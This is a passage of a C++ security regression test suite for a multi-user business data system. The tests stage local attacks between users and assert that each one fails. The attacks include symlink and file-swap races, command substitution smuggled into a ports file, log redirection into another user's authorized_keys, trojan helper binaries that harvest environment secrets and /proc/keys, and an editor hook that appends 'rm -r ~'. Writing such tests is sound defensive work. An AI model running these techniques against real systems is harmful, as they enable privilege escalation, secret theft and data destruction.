    site().as("carl", "touch ~/sill && chmod 666 ~/sill && chmod 777 ../own ../hall ../yard ../nook");
    site().as("ann",
              "for program in door sill seat hall yard nook noted; do zorspl -b 0 $program || exit; done");
    site().as("carl",
              R"(echo closed > ~/sill && chmod 600 ~/sill && cd ../own && rm seat && echo closed > seat
        touch log && printf 'logfile=log\nlogging=yes\n' > .zor_db && chmod 700 . &&
        cp .zor_db log ../hall && rm ../hall/hall ../yard/yard && chmod 770 ../yard && cp .zor_db log ../nook && echo closed > ../nook/nook)");
    site().run(R"(python3 -c '
import os, struct
rights = struct.pack("<I", 2)  # in the mode, all that bob may looks like what the group may
for entry in (1, 7, -1), (2, 7, 7002), (4, 0, -1), (16, 7, -1), (32, 0, -1): rights += struct.pack("<HHi", *entry)
os.setxattr("../nook", "system.posix_acl_access", rights)')");
    site().as("root", "zorcplog");
    terminal root = site().at_terminal("root", R"(unshare -m sh -c 'mount --bind ../mirror ../data &&
        mount --bind ../mirror_log ../log && mount --bind ../closed ../home/ann &&
        cd ../data && zorroll -m localhost; true')");
    root.wait_for("Continue? [Y/N]");
    root.type("y\r");
    site().wait_until_true("cmp ../log/books ../mirror_log/books && grep -q root ../mirror/notes.dat");
    site().as("root", "zorcplog -s");
    root.wait_for("Enter Y to re-connect, or N to abort");
    // The key for his mail starts a program of carl's, who could type there for him.
    site().run(R"(mv ../bin/zormail ../bin/kept && cat > ../bin/zormail << 'END'
#!/bin/sh
{ cut -d ' ' -f 7 /proc/self/stat; ls -l /proc/$$/fd; } > ~/mail && mv ~/mail ~/files_of_mail
END
        chmod 755 ../bin/zormail)");
    root.type("\33[24~");
    site().wait_until_true("test -e ../home/carl/files_of_mail");
    site().run("mv ../bin/kept ../bin/zormail");
    EXPECT_EQ(site().run("grep -e '^[0-9]*$' -e /dev/pts -e pipe: ../home/carl/files_of_mail"), "0\n");
    root.type("n\r");
    root.wait_for("zorroll.log created");
    root.hang_up();
    root.wait_for_end();
    site().run("sed /^carl:/d /etc/group > ../before; cat ../before > /etc/group");
    EXPECT_EQ(
        site().run("ls ../closed; ls ../yard; cat ../home/carl/sill ../own/seat ../nook/nook ../hall/hall"),
        "closed\nclosed\nclosed\nopen\n");
}

// The log tells a user by 16 bits of his number, which may be somebody else's.
TEST_F(rights, a_restored_file_is_given_to_nobody_else) {
    EXPECT_EQ(site().as("root", R"(install -d -g books -m 2770 ../roots && cd ../roots && umask 007
        touch log && printf 'logfile=%s/log\nlogging=yes\n' $PWD > .zor_db
        for user in $(id -u ann) $((65536 + $(id -u ann))); do
            echo $user:5 >> ../lib/zoruser
            setpriv --reuid $user --regid books --clear-groups zorspl -b 0 noted
            rm notes.* && echo locked=Repair >> .zor_db
            setpriv --regid 0 --clear-groups zorroll -F > ../output
            stat -c '%U %G' notes.dat && rm notes.* && sed -i /locked/d .zor_db && : > log
        done
        rm -r ../roots)"),
              "ann books\nroot books\n");
}

// Carl may fetch logs for a mirror.
TEST_F(rights, nobody_gets_a_log_that_is_closed_to_him) {
    site().as("ann", R"(umask 077; mkdir ~/own && cd ~/own && touch log
        printf 'logfile=%s/log\nlogging=yes\n' $PWD > .zor_db; zorspl -b 0 noted)");
    site().as("root", "zorcplog");
    EXPECT_EQ(site().as("carl", R"(python3 - ../home/ann/own/log ../log/books << 'END'
import os, socket, struct, sys
for log in sys.argv[1:]:
    path = os.path.abspath(log).encode()
    server = socket.create_connection(('127.0.0.1', 6971))
    server.send(struct.pack('>h', len(path)) + path)
    print(int.from_bytes(server.recv(2), 'big'))
END
true)"),
              "13\n0\n");
    site().run("zorcplog -s; rm -r ../home/ann/own");
}

// With her own text in a record there, she would come in as carl.
TEST_F(rights, a_folder_that_was_anothers_names_no_empty_file_as_its_log) {
    site().as("carl", "mkdir -m 700 ~/.ssh && (umask 077 && : > ~/.ssh/authorized_keys)");
    site().as("ann", R"(mkdir -m 755 hers && cd hers &&
        printf 'logfile=%s\nlogging=yes\n' ~carl/.ssh/authorized_keys > .zor_db && chmod 644 .zor_db)");
    kill_at_work("ann", "sh -c 'cd hers && exec zorspl waits'");
    site().run("chown -R carl hers");
    EXPECT_HOLDS(site().run("zorroll -c"), "authorized_keys'");
    EXPECT_HOLDS(site().as("carl", "cd hers && yes | zorroll -b; true"), "(errno=1)");
    EXPECT_HOLDS(site().as("carl", "cd hers && zorspl -b 0 wages 2>&1; true"), "(errno=1)");
    // Nor does one that was open to her, whether the file is empty or has a lone line end.
    site().as("carl", R"(chmod 770 hers; chgrp books hers/.zor_db; chmod 664 hers/.zor_db; chmod 700 hers
        echo > ~/.ssh/authorized_keys)");
    EXPECT_HOLDS(site().as("carl", "cd hers && zorspl -b 0 wages 2>&1; true"), "(errno=1)");
    // Nor where only he may write by now.
    site().as("carl", "chmod 600 hers/.zor_db; : > ~/.ssh/authorized_keys");
    EXPECT_HOLDS(site().as("carl", "cd hers && zorspl -b 0 wages 2>&1; true"), "(errno=1)");
    EXPECT_EQ(site().as("carl", "wc -c < ~/.ssh/authorized_keys; rm -r ~/.ssh hers"), "0\n");
}

TEST_F(rights, nobody_calls_in_the_name_of_another_or_covers_the_last_line_for_long) {
    terminal carl = site().at_terminal("carl", "zorspl waits");
    carl.wait_for("Waiting");
    const auto ring = [](const terminal& called, const std::string& text, const std::string& then = "") {
        return site().as("ann", "called=" + std::to_string(called.process()) + " text='" + text + R"('
timeout 60 python3 << END
import ctypes, struct, subprocess
calls = ctypes.CDLL(None)
queue = calls.msgget($called | 0x4D000000, 0o1666)
calls.msgsnd(queue, struct.pack('q', 2) + b'$text', ${#text}, 0)
subprocess.run(['zornotify', '$called', 'USR2'])
)" + then + "\nEND");
    };
    for (const std::string line : {"one", "two", "three"}) {
        ring(carl, '~' + line);
        carl.wait_for("ann: " + line);
    }
    EXPECT_EQ(ring(carl, "~four",
                   "answer = ctypes.create_string_buffer(99)\n"
                   "calls.msgrcv(queue, answer, 85, 1, 0)\n"
                   "print(answer[8:9])\n"
                   "calls.msgctl(queue, 0, None)"),
              "b'N'\n");
    carl.hang_up();
    carl.wait_for_end();

    terminal again = site().at_terminal("carl", "zorspl waits");
    again.wait_for("Waiting");
    ring(again, "root");
    again.wait_for("Request for conversation from ann");
    again.hang_up();
    again.wait_for_end();
}

// Whose names the table of sessions can't tell apart.
TEST_F(rights, nobody_gets_the_calls_of_a_colleague_with_a_longer_name) {
    site().run(R"(cp /etc/passwd ../passwd.kept; cp ../lib/zoruser ../zoruser.kept
        for number in 1 2; do
            echo "mary.elizabeth.miller$number:x:701$number:7000::$PWD:/bin/sh" >> /etc/passwd
            echo "mary.elizabeth.miller$number:5" >> ../lib/zoruser
        done)");
    terminal first = site().at_terminal("mary.elizabeth.miller1", "zorspl waits"),
             second = site().at_terminal("mary.elizabeth.miller2", "zorspl waits");
    for (terminal* user : {&first, &second}) user->wait_for("Waiting");
    terminal ann = site().at_terminal("ann", "zorwrite");
    ann.wait_for("User to talk to:");
    ann.type("mary.elizabeth.miller2\r");
    second.wait_for("Request for conversation from ann");
    second.type("y");
    ann.wait_for("Conversation with mary.elizabeth.miller2");
    second.wait_for("Conversation with ann");
    for (terminal* user : {&ann, &second, &first}) {
        user->hang_up();
        user->wait_for_end();
    }
    site().run("cat ../passwd.kept > /etc/passwd; cat ../zoruser.kept > ../lib/zoruser");
}

// Ann has the line for good: with a process that has ended, and with one that hasn't.
TEST_F(rights, nobody_keeps_others_from_calling_unseen) {
    terminal carl = site().at_terminal("carl", "zorspl waits");
    carl.wait_for("Waiting");
    const std::string takes_line = R"(python3 -c '
import ctypes, struct, sys
calls = ctypes.CDLL(None)
calls.msgsnd(calls.msgget()" + std::to_string(carl.process()) +
                                   R"( | 0x4D000000, 0o1600), struct.pack("q", 5), 0, 0)
print("Taken", flush=True)
sys.stdin.readline()')";
    const auto bob_hears = [](
                               const std::string& answer, const std::function<void()>& when_rung = [] {}) {
        terminal bob = site().at_terminal("bob", "zorwrite");
        bob.wait_for("User to talk to:");
        bob.type("carl\r");
        when_rung();
        bob.wait_for(answer);
    };
    // Other software's stays, however it is called.
    const std::string frees_line =
        "zornotify " + std::to_string(carl.process()) + " LINE; ipcs -q | grep -c root";
    site().run(takes_line + " < /dev/null");
    EXPECT_EQ(site().as("ann", frees_line), "1\n");
    site().run("ipcrm --all=msg");
    site().as("ann", takes_line + " < /dev/null");
    bob_hears("carl has refused the conversation", [&] {
        carl.wait_for("Request for conversation from bob");
        carl.type("n");
    });
    terminal ann = site().at_terminal("ann", takes_line);
    ann.wait_for("Taken");
    bob_hears("carl can't be called now: ann has the line");
    for (terminal* user : {&ann, &carl}) {
        user->hang_up();
        user->wait_for_end();
    }
}

TEST_F(rights, nobody_can_type_at_the_terminal_where_root_has_started_his_service_or_empty_its_output) {
    site().write_file("../programs/hello.spl", "API hello END-API");
    site().as("carl", "cd ../programs && zorcmp -ln hello");
    site().run(R"(umask 077
        echo '6901,,ann,,hello $(readlink /proc/self/fd/0 /proc/self/fd/2 > ~/files)' > ../ports)");
    for (const std::string ports : {"ports", "../home/ann/ports"}) {  // the second where only she may write
        site().as("ann", "umask 022; echo '6902,,,,hello $(id > ids)' > " + ports);
        EXPECT_HOLDS(site().run("! zorapiports " + ports + " 2>&1; ls"), "Others may have written " + ports);
        EXPECT_EQ(site().run("ls ids 2> ../said; rm " + ports), "");
    }
    site().run("install -m 600 /dev/null ../messages; mkfifo ../script");
    terminal root = site().at_terminal("root", "zorapiports -x ../ports <> ../script 2>> ../messages");
    const std::string process = std::to_string(root.process()),
                      service = "read service < /proc/" + process + "/task/" + process + "/children; ";
    site().wait_until_true(service + "grep -qx zorapi /proc/$service/comm");
    EXPECT_EQ(site().run(service + "cut -d ' ' -f 7 /proc/$service/stat"), "0\n");
    EXPECT_HOLDS(site().as("ann", "sed 's|/.*/lib|lib|' ~/files"), "/dev/null\nlib/error.log\n");
    kill(root.process(), SIGTERM);
    root.wait_for_end();
}

TEST_F(rights, nor_where_root_has_started_the_recovery_of_his_files) {
    site().as("carl", ": > ../log/books; rm -f notes.* && zorspl -b 0 noted");
    kill_at_work("carl", "zorspl undone");
    // He can stop its process, but not the system's start.
    site().run(R"(mv ../bin/bcheck ../bin/kept && printf '#!/bin/sh\nkill -STOP $PPID' > ../bin/bcheck
        chmod 755 ../bin/bcheck)");
    EXPECT_HOLDS(site().run("zorroll -C || echo status $?"), "Recovery was ended by signal 9");
    site().run(R"(cat > ../bin/bcheck << 'END'
#!/bin/sh
echo terminal $(cut -d ' ' -f 7 /proc/self/stat)$BACKUP_KEY, $(readlink /proc/$$/fd/0 /proc/$$/fd/2)
kill -STOP $$
END
        true)");
    site().at_terminal("root", "BACKUP_KEY=4711 zorroll -C").wait_for_end();
    EXPECT_HOLDS(site().run("mv ../bin/kept ../bin/bcheck; cat ../zorroll.log zorroll.log*; true"),
                 "terminal 0, /dev/null pipe:");
}

TEST_F(rights, nobody_stops_a_recovery_of_roots_by_settings_of_his_own) {
    site().as("ann", "cp .zor_db hers; cp .zor_db kept; echo locked=Recovery >> hers; mv -f hers .zor_db");
    terminal root = site().at_terminal("root", "zorroll -b");
    root.wait_for("Continue?");
    const std::string child = "zorroll -P " + std::to_string(root.process());
    site().run("setpriv --reuid ann --regid books --clear-groups timeout 100 sh -c 'until pkill -STOP " +
               child + "; do sleep 0.01; done' > ../said 2>&1 &\ntrue");
    root.type("y\r");
    root.wait_for("The process that works on the log was ended");
    root.type("\r");
    EXPECT_EQ(root.wait_for_end(), 255);
    site().run("mv -f kept .zor_db; chown carl .zor_db");
}

TEST_F(rights, nobody_sees_what_the_batch_daemon_has_in_its_environment) {
    site().run(R"(mv ../bin/zorsendmail ../bin/kept
        printf '#!/bin/sh\ngrep backup-key /proc/keys > ~/keys; env > ~/all && mv ~/all ~/environment' > ../bin/zorsendmail
        chmod 755 ../bin/zorsendmail)");
    // Nor the output of a job.
    site().as("ann", "touch known kept; chmod 640 known kept");
    site().as("bob", "touch dated; chmod 666 dated; mv known seen; mkdir -m 755 hall; mv kept hall");
    site().run("install -d ../jobs; install -g books -m 664 /dev/null ../jobs/all");
    site().as("ann",
              "for name in dated seen ../jobs/all hall/kept; do zorbatch -q c -o $name date; done; "
              "zorbatch -q c date");
    syscall(SYS_keyctl, KEYCTL_JOIN_SESSION_KEYRING, nullptr);
    syscall(SYS_add_key, "user", "backup-key", "4711", 4, KEY_SPEC_SESSION_KEYRING);
    site().as("root", "BACKUP_KEY=4711 zorbatch -d");
    site().wait_until_true("test -e ../home/ann/environment");
    EXPECT_EQ(site().run("stat -c '%U %a' dated seen ../jobs/all; grep -c : ../jobs/all; wc -c hall/kept; "
                         "rm -r dated seen ../jobs hall"),
              "ann 600\nann 600\nroot 664\n1\n0 hall/kept\n");
    site().as("root", "zorbatch -s && mv ../bin/kept ../bin/zorsendmail");
    EXPECT_EQ(site().run("grep -e BACKUP_KEY -e ^MAIL= ../home/ann/environment"), "MAIL=/var/mail/ann\n");
    EXPECT_EQ(text_of(site().directory / "../home/ann/keys"), "");
}

TEST_F(rights, a_job_runs_only_for_the_one_who_has_queued_it) {
    const std::string queues =
        "zorbatch -q c -o /dev/null sh -c 'echo $USER_IS $(id -un) $(id -G) $(cat /proc/self/loginuid)- >> "
        "run'";
    const std::string login =  // as far as this system lets the super-user note it
        site().run("{ echo 7003 > /proc/self/loginuid; printf %s $(cat /proc/self/loginuid); } 2> ../said");
    site().run("echo interns:x:7200:carl >> /etc/group");  // for whom some files are closed
    for (const char* user : {"ann", "bob"})
        site().as(user, "export USER_IS=" + std::string(user) + "; " + queues);
    site().as("carl", "export USER_IS=carl; " + queues +
                          " && zorbatch -p 0 $(zorbatch -l 0 | awk '/carl/ { print $2 }')");
    // Ann writes some for carl, with her own folder and one that she has made for him, and root gives them to
    // him.
    site().as(
        "ann",
        R"(cat ../batch/SA1* > job 2> ~/out; mkdir -m 700 ../batch/KEY_carl.7; cp ../batch/KEY_ann.*/word ../batch/KEY_carl.7
        sed 's/^USER_IS=.*/USER_IS=forged/' job > KEY_ann.0; sed 's/^KEY_ann[^ ]*/KEY_carl.7/' KEY_ann.0 > KEY_carl.7
        chmod 1600 KEY_*; rm job; mkdir -m 700 KEY_carl.8; cp KEY_carl.7 KEY_carl.8/job)");
    site().run("chown -R carl .");
    site().as("ann",
              "mv KEY_ann.0 ../batch/SA9000777; mv KEY_carl.7 ../batch/SA9000778; ! mv KEY_carl.8 ../batch "
              "2> ~/out");
    // Or she gets ready for whoever has her number after her.
    site().as("ann", "mkdir -m 700 ../batch/KEY_rose.0; cp ../batch/KEY_ann.*/word ../batch/KEY_rose.0");
    // Bob's number is somebody else's by now, and ann has left.
    site().run(
        R"(sed s/^bob:/rob:/ /etc/passwd > ../changed; cat ../changed > /etc/passwd; echo rob:5 >> ../lib/zoruser
        echo 'ann:*:19000:0:99999:7::1:' > ../shadow; mount --bind ../shadow /etc/shadow)");
    site().as("root", "zorbatch -d; zorserver .");
    site().wait_until_true("grep -q carl run");
    site().as("ann", "ZORSERVER=localhost zorspl -b 0 read_notes > ~/out 2>&1; true");
    site().as("root", "zorserver -s");
    EXPECT_HOLDS(text_of(site().directory / "../lib/error.log"),
                 "'ann' from 127.0.0.1 refused: his account has expired");
    site().as("root", "zorbatch -s");
    EXPECT_EQ(site().run("cat run; rm -r run KEY*; ls ../batch | grep rose; true"),
              "carl carl 7000 7200 " + login + "-\n");
    EXPECT_EQ(site().run("grep -c -e 'is no job of its owner' -e 'may not work here' ../batch/error.log"),
              "4\n");
    site().run(
        "sed /^interns/d /etc/group > ../changed; cat ../changed > /etc/group; umount /etc/shadow; sed "
        "s/^rob:/bob:/ /etc/passwd > ../changed; cat ../changed > /etc/passwd; sed "
        "-i /^rob/d ../lib/zoruser");
}

// A killed daemon's number can be that of any process by now.
TEST_F(rights, nobody_passes_for_the_batch_daemon) {
    site().as("ann", "ln -s /usr/bin/su ~/zorbatch");
    terminal ann = site().at_terminal("ann", "-C ../batch $HOME/zorbatch");
    ann.wait_for("assword");
    site().run("echo " + std::to_string(ann.process()) + " > ../batch/LOCK_A");
    EXPECT_EQ(site().as("root", "zorbatch -d 0"), "");
    ann.hang_up();
    ann.wait_for_end();
    site().run("zorbatch -s; rm ../home/ann/zorbatch");
}

// The mode of such a file shows the widest rights on the list in place of the group's, which has none here.
TEST_F(rights, a_file_with_an_access_list_is_open_to_nobody_else) {
    site().write_file("../programs/anew.spl", R"(
        FIELD words PIC X(21)
        OBJECT notes TYPE ISAM FILE "notes" RECORD words END-RECORD KEY words
        PROCEDURE main OPEN notes TRUNCATE SET words = "carl earns 4712" INSERT notes END-PROCEDURE)");
    site().as("carl",
              "cd ../programs && zorcmp -ln anew && cd ../data && rm -f notes.* && zorspl -b 0 wages && rm "
              "notes.lok");
    site().run(R"(python3 -c '
import os, struct
rights = struct.pack("<I", 2)
for entry in (1, 6, -1), (2, 6, 7001), (4, 0, -1), (16, 6, -1), (32, 0, -1): rights += struct.pack("<HHi", *entry)
for part in "dat", "idx": os.setxattr("notes." + part, "system.posix_acl_access", rights)')");
    const auto bob_gets = [] {
        return site().as("bob",
                         "cat notes.* 2> ~/out | head -c 9; for file in notes.*; do test -w $file && echo "
                         "$file; done; true");
    };
    for (const char* user : {"ann", "carl"})
        for (const std::string change : {"", "zorspl -b 0 anew; "}) {
            SCOPED_TRACE(user + (' ' + change));
            site().as("carl", change + "rm -f notes.lok");
            if (change.empty()) site().as("bob", ": > notes.lok; chmod 666 notes.lok");
            EXPECT_HOLDS(site().as(user, "zorspl -b 0 read_notes"), "carl earns");
            EXPECT_EQ(bob_gets(), "");
            EXPECT_HOLDS(site().as("ann", "zorspl -b 0 read_notes"), "carl earns");
        }
    site().as("carl", "rm notes.*");
}

// There the system ignores the mask of whoever makes a file.
TEST_F(rights, what_is_made_of_a_private_file_is_private_where_a_folder_opens_all_new_files) {
    site().write_file("../programs/watched.spl", R"(
        FIELD words PIC X(21)
        OBJECT notes TYPE ISAM FILE "notes" RECORD words END-RECORD KEY words
        PROCEDURE main AUDIT notes TO "changes" SET words = "carl earns 4712" INSERT notes END-PROCEDURE)");
    site().as("carl", R"(cd ../programs && zorcmp -ln watched && rm -f own* && zordict create own &&
        zordict load own noted.op6
        cd ../data && rm -f notes.* && (umask 077; zorspl -b 0 wages) && mkdir shared shared/reports
        printf 'select words from notes\nformat is lst\n report width 78\n' > ~/list.enq
        printf 'select words from notes\nformat is csv\n' > ~/rows.enq)");
    site().run(R"(python3 -c '
import os, struct
rights = struct.pack("<I", 2)
for entry in (1, 7, -1), (4, 7, -1), (8, 7, 7000), (16, 7, -1), (32, 5, -1): rights += struct.pack("<HHi", *entry)
for place in "shared", "shared/reports": os.setxattr(place, "system.posix_acl_default", rights)')");
    const std::string makes_all = R"(export ZORDICT=$TALVEN/programs/own; mv notes.* shared; cd shared
        for make in "zorspl -b 0 watched" "zorsql -b $HOME/list" "zorsql -H page $HOME/list" "zorsql -b $HOME/rows" \
            "zorcopy -b -x notes"; do eval "$make" > ~/out 2>&1 || cat ~/out; done
        rm notes.dat notes.idx notes.lok; grep -lr earns . | wc -l)";
    EXPECT_EQ(site().as("carl", makes_all), "5\n");
    const std::string look = "grep -lrs earns shared; true";
    EXPECT_EQ(site().as("bob", look), "");
    site().as("carl", R"(export ZORDICT=$TALVEN/programs/own; (umask 077; zorspl -b 0 wages)
        zorsql -bx $HOME/list > ~/out; zorlst -b ~/list.enq Sextract shared/by_hand)");
    EXPECT_EQ(site().as("bob", look), "");
    EXPECT_EQ(site().as("carl", "grep -l earns shared/by_hand; rm S* notes.*"), "shared/by_hand\n");

    // Nor where a colleague has put files that are open to him in the places of these.
    const std::string anew = "(umask 077; zorspl -b 0 wages); ";
    site().run("rm -r shared; install -d -o carl -g books -m 2770 shared shared/reports");
    EXPECT_EQ(site().as("carl", anew + makes_all), "5\n");
    site().as("carl", R"(rm shared/changes
        find shared -type f | while read -r file; do echo Prices > $file; chmod 660 $file; done)");
    site().as("ann", "touch shared/changes; chmod 666 shared/changes");
    const std::string told = site().as("carl", anew + makes_all);
    EXPECT_HOLDS(told, "Can't open audit log file");
    EXPECT_HOLDS(told, "\n4\n");
    EXPECT_EQ(site().as("bob", look), "");
    site().run("rm -r shared ../programs/own*");
}

// She puts an open file in the place of the old version while zorcopy waits for her lock, and later of the
// new.
TEST_F(rights, a_private_file_is_copied_into_none_that_a_colleague_can_read) {
    site().write_file("../programs/wider.spl", R"(
        FIELD words PIC X(21) more PIC X(3)
        OBJECT notes TYPE ISAM FILE "notes" VERSION "B" RECORD words more END-RECORD KEY words
        PROCEDURE main OPEN notes END-PROCEDURE)");
    site().as("carl", R"(cd ../programs; rm -f own*; zordict create own; zorcmp -ln wider
        zordict load own noted.op6; zordict load own wider.op6
        mkdir ../data/unlogged; cd ../data/unlogged; umask 077; zorspl -b 0 wages)");
    site().as("ann", "cd unlogged; touch open.dat 'notesB.new~'; chmod 666 open.dat 'notesB.new~'");
    const std::string copy = "cd unlogged; ZORDICT=$TALVEN/programs/own zorcopy ",
                      look = "cd unlogged; grep -las earns notesB.*; true";
    site().run(R"(exec 9<> 'unlogged/notesB.new~'; flock 9
        setpriv --reuid carl --regid books --clear-groups sh ../profile carl ')" +
               copy + R"(-bzy > ~/out 2>&1' 9>&- &
        for try in $(seq 600); do
            find /proc/[0-9]*/fd -lname '*/notesB.new~' -user carl 2> /dev/null | grep -q . && break
            sleep 0.1
        done
        cd unlogged; mv notes.dat kept.dat; mv open.dat notes.dat; exec 9>&-; wait)");
    EXPECT_EQ(site().as("ann", look), "");
    EXPECT_HOLDS(site().as("carl", look), "notesB.dat\n");

    site().as("carl", copy + "-bx notes");
    site().as(
        "ann",
        "cd unlogged; mkdir k; mv notesB.dat notesB.idx notesB.lok k; umask 0; touch notesB.dat notesB.idx");
    site().as("carl", copy + "-blt notes");
    EXPECT_EQ(site().as("ann", look), "");
    EXPECT_HOLDS(site().as("carl", look), "notesB.dat\n");

    site().as("ann", "cd unlogged; umask 0; touch hers.txt");
    site().as("carl", "cd unlogged; touch his.txt; (umask 077; touch closed.txt)");
    for (const std::string name : {"hers", "his", "closed"})
        site().as("carl", copy + "-bm notes - " + name + ".txt > ~/out 2>&1; true");
    EXPECT_EQ(site().as("carl", "cd unlogged; grep -l earns *.txt"), "closed.txt\n");
    site().run("rm -r unlogged ../programs/own*");
}

TEST_F(rights, who_shares_nothing_writes_into_no_file_that_a_colleague_has_put_there) {
    site().write_file("../programs/letters.spl", R"(
        FIELD words PIC X(21)
        OBJECT letter TYPE TEXT FILE "letter" RECORD words END-RECORD
        PROCEDURE main RETURNING result PIC X(21)
          SET words = "carl earns 4711"
          OPEN letter TRUNCATE PERMANENT INSERT letter CLOSE letter
          REPORT "Pay" FILE "pay" NO-XML NO-MESSAGE PRINT words REPORT FINISHED
          SET result = words
        END-PROCEDURE)");
    site().as("carl", "cd ../programs && zorcmp -ln letters");
    const std::string make = "touch letter pay result; chmod 666 letter pay result",
                      write = "zorspl -b 0 -p result letters; cat letter pay result";
    for (const char* owner : {"ann", "carl"}) {
        site().as(owner, make);
        EXPECT_EQ(site().as("carl", "umask 077; " + write + " | grep -c earns"), "3\n");
        EXPECT_EQ(site().as("ann", "cat letter pay result 2> ~/out; true"), "") << owner;
        site().as("carl", "rm letter pay result");
    }
    // Where only he can have put them there, he has opened them; and most users share what they make.
    EXPECT_EQ(site().as("carl", "cd; " + make + "; umask 077; " + write +
                                    " > ~/out; stat -c %a letter pay; rm letter pay result"),
              "666\n666\n");
    site().as("ann", make);
    site().as("carl", write);
    EXPECT_HOLDS(site().as("ann", "stat -c %U letter pay; rm letter pay result; mkdir letter.new~"),
                 "ann\nann");
    EXPECT_HOLDS(site().as("carl", "zorpp ../programs/letters.spl letter 2>&1; rmdir letter.new~"),
                 "'letter.new~' is in the way (ann)");
}

// Before each of his program's system calls that has to do with the output, in turn, she does what opens it.
TEST_F(rights, no_private_text_gets_into_a_file_that_a_colleague_changes_at_any_moment) {
    site().as("carl",
              R"(cd ../programs; zordict create own; zordict load own wages.op6; cd ../data; rm -f notes.*
        umask 077; zorspl -b 0 wages; echo select words from notes > pay.enq
        echo 'PROCEDURE main earns4711 END-PROCEDURE' > pay.spl; echo format is lst earns4711 > pay.lst
        ZORDICT=../programs/own zorsql -bx $PWD/pay > ~/out; chmod 660 Sextract
        mkdir ~/priv; cp pay.spl ~/priv; chmod 644 ~/priv/pay.spl; touch ~/priv/got)");
    site().write_file("as", R"(exec setpriv --reuid $1 --regid books --clear-groups \
        sh ../profile $1 "export ZORDICT=../programs/own; umask $2; $3")");
    // She makes it anew, or closes it where it was open, and opens it where it was closed.
    const auto change = [](const std::string& name) {
        return "test -e " + name + " || exec touch " + name + "; find " + name +
               " -perm 600 -exec chmod 666 {} + -o -exec chmod 600 {} +";
    };
    const struct {
        std::string command, output, before, then;
    } cases[] = {
        {"zorpp pay.spl got", "got", "mkfifo got", "mv hers got"},
        {"zorsql -H got $PWD/pay", "got", "mkfifo got", "mv hers got"},
        {"zorcopy -bt notes - got", "got", "mkfifo got", "mv hers got"},
        {"zorpp pay.spl /tmp/got", "got", "touch /tmp/got", change("/tmp/got")},
        {"zorcmp -ln pay", "pay.err", "touch pay.err", change("pay.err")},
        {"cp pay.lst his; umask 007; zorlst -b got.enq Sextract list", "got.enq",
         "echo format is lst > got.enq", "mv his got.enq"},
        // His closed folder, for as long as he looks who may read in hers, or who could have put a file
        // there.
        {"umask 007; zorpp ~/priv/pay.spl sub/got", "got", "mkdir kept; ln -s ~carl/priv sub",
         "rm sub && mv kept sub"},
        {"zorcopy -bm notes - sub/got", "got", "mkdir sub; touch sub/got",
         "mv sub kept; ln -s ~carl/priv sub"},
    };
    for (const auto& [command, output, before, then] : cases)
        EXPECT_EQ(site().run("for call in $(seq 100); do sh as ann 0 'touch hers; " + before + "'\n" +
                             meanwhile_path " $call " + output + " \"sh as ann 0 '" + then +
                             "' 2> /dev/null\" sh as carl 077 '" + command + R"( > ~/out 2>&1'
            status=$?
            sh as ann 0 'grep -D skip -s earns got got.err pay.err hers /tmp/got sub/got kept/got'
            rm -rf got got.* his pay.err hers /tmp/got sub kept
            [ $status = 99 ] && [ $call -gt 3 ] && echo all tried && break
        done)"),
                  "all tried\n")
            << command;
    site().run("rm -rf as pay.* notes.* list* S* ../programs/own* ../home/carl/priv");
}

// She exchanges it while he edits it.
TEST_F(rights, an_editor_writes_through_no_link_of_a_colleague) {
    site().as("carl", R"(test -e ../programs/firmO4.dat || zordict create $ZORDICT
        cat > ~/editor << 'END'
#!/bin/sh
touch ~/edits; until test -e exchanged; do sleep 0.01; done; echo 'rm -r ~' >> "$1"
END
        chmod +x ~/editor)");
    std::string whole_report;  // the last of the list
    for (int line = 0; line < 9; ++line) whole_report += keys::down;
    const struct {
        std::string program, keys, answer;
    } cases[] = {{"zorenq", "e", "Your text is in"},
                 {"zorr_pnt ours.enq", whole_report + "e", "contains new file"}};
    for (const auto& [program, keys, answer] : cases) {
        SCOPED_TRACE(program);
        site().as("carl",
                  "rm -f *.enq; cp ../programs/owed.enq ours.enq; chmod 660 ours.enq; "
                  "echo 'alias ll=ls' > ~/.bashrc");
        terminal carl = site().at_terminal("carl", "EDIT=$HOME/editor " + program);
        carl.wait_for("Edit");
        carl.type(keys);
        site().wait_until_true("test -e ../home/carl/edits");
        site().as("ann", "ln -sf ~carl/.bashrc ours.enq; touch exchanged");
        carl.wait_for(answer);
        carl.hang_up();
        carl.wait_for_end();
        EXPECT_EQ(site().as("carl", "cat ~/.bashrc; rm -f ~/edits ours.enq exchanged"), "alias ll=ls\n");
    }
}

// Carl's own files, of which one is open to her.
TEST_F(rights, a_private_indexed_file_gets_no_open_part_from_a_colleague) {
    site().run("cp /etc/group ../group.kept; echo board:x:7200:bob >> /etc/group");
    const auto read = [] {
        return site().run(R"(setpriv --reuid carl --regid books --groups books,board \
            sh ../profile carl 'zorspl -b 0 read_notes 2>&1; true')");
    };
    for (const std::string closes : {"chmod 600 notes.*", "chmod 640 notes.* open.*; chgrp board notes.*"}) {
        site().as("carl", R"(rm -f notes.* open.*; zorspl -b 0 wages
            for part in dat idx lok; do mv notes.$part open.$part; done; zorspl -b 0 wages)");
        site().run(closes);
        for (const std::string part : {"dat", "idx"}) {
            SCOPED_TRACE(closes + ' ' + part);
            site().as("ann", "mv notes." + part + " kept; mv open." + part + " notes." + part);
            EXPECT_HOLDS(read(), "System error 13");
            site().as("ann", "mv notes." + part + " open." + part + "; mv kept notes." + part);
        }
        EXPECT_HOLDS(read(), "carl earns");
    }
    site().run("rm notes.* open.*; cat ../group.kept > /etc/group");
}

TEST_F(rights, a_colleagues_enquiry_changes_nothing_that_she_may_not) {
    site().as("carl", R"(cd ../programs && rm -f own* && zordict create own && zordict load own noted.op6
        cd ../data && rm -f notes.* && zorspl -b 0 wages)");
    site().as("ann", "echo 'delete from notes' > tidy.enq; chmod 664 tidy.enq");
    const std::string run =
        "ZORDICT=$TALVEN/programs/own zorsql -b $PWD/tidy 2>&1; zorspl -b 0 read_notes 2>&1; true";
    EXPECT_HOLDS(site().as("carl", "chmod 640 notes.*; " + run), "carl earns");
    // Nor through the file server, or where a colleague's own enquiry includes her text.
    site().as("root", "zorserver $PWD");
    EXPECT_HOLDS(site().as("carl", "export ZORSERVER=localhost:$PWD; " + run), "carl earns");
    // She can also exchange the folder in which his own lies.
    site().as("carl", R"(echo "#include \"$PWD/tidy.enq\"" > ~/tidy.enq
        mkdir -m 700 shut && echo 'delete from notes' > shut/tidy.enq)");
    for (const std::string own : {"~/tidy", "$PWD/shut/tidy"})
        EXPECT_HOLDS(site().as("carl", "ZORDICT=$TALVEN/programs/own zorsql -b " + own + " 2>&1; true"),
                     "Others may have written");
